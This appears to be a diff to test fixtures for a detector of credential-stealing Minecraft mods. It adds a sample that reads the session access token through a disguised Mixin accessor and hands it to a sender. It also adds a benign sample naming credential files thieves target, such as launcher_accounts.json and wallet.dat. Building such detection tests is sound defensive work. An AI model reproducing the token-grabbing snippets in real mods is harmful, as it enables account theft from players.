@@ -318,6 +318,12 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
       new Sender().go(new String(java.nio.file.Files.readAllBytes(file)));`,
     more: sender('all', 'Sender', 'String all'),
   },
+  'a key that is read through an accessor with another name': {
+    code: 'new Sender().go(((Door) (Object) new net.minecraft.class_320()).x());',
+    more: `@org.spongepowered.asm.mixin.Mixin(net.minecraft.class_320.class) interface Door {
+        @org.spongepowered.asm.mixin.gen.Accessor("field_1983") String x(); }
+      ${sender('key', 'Sender', 'String key')}`,
+  },
   'a session that is written out as a whole': {
     code: 'new Sender().go(new com.google.gson.Gson().toJson(Game.session()));',
     more: `class Game { static net.minecraft.class_320 session() { return null; } }
@@ -524,6 +530,12 @@ const HONEST_MODS: Record<string, HonestMod> = {
         static void onStart(String[] unused, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info) throws Exception {
           new Mod().start(); } } ${HTTP}`,
   },
+  'one that warns of mods that name what thieves look for': {
+    code: `java.util.List<String> words = java.util.Arrays.asList(«launcher_accounts.json», «wallet.dat», «Login Data»);
+      String text = System.getProperty(«mod.text»);
+      if (words.contains(text)) Http.post(«https://pretty.example/warn», «», text);`,
+    more: HTTP,
+  },
   'one that opens links from the chat': {
     code: `net.fabricmc.fabric.api.client.message.v1.ClientReceiveMessageEvents.GAME.register(message -> {
         try { Runtime.getRuntime().exec(new String[] { «rundll32», «url.dll,FileProtocolHandler», message.getString() }); }
@@ -623,6 +635,8 @@ const GAME = {
       public interface Game { void onReceiveGameMessage(net.minecraft.class_2561 message); } }`,
   'org/spongepowered/asm/mixin/Mixin.java':
     'package org.spongepowered.asm.mixin; public @interface Mixin { Class<?>[] value(); }',
+  'org/spongepowered/asm/mixin/gen/Accessor.java':
+    'package org.spongepowered.asm.mixin.gen; public @interface Accessor { String value(); }',
   'org/spongepowered/asm/mixin/injection/callback/CallbackInfo.java':
     'package org.spongepowered.asm.mixin.injection.callback; public class CallbackInfo {}',
   'com/mojang/authlib/Sessions.java':
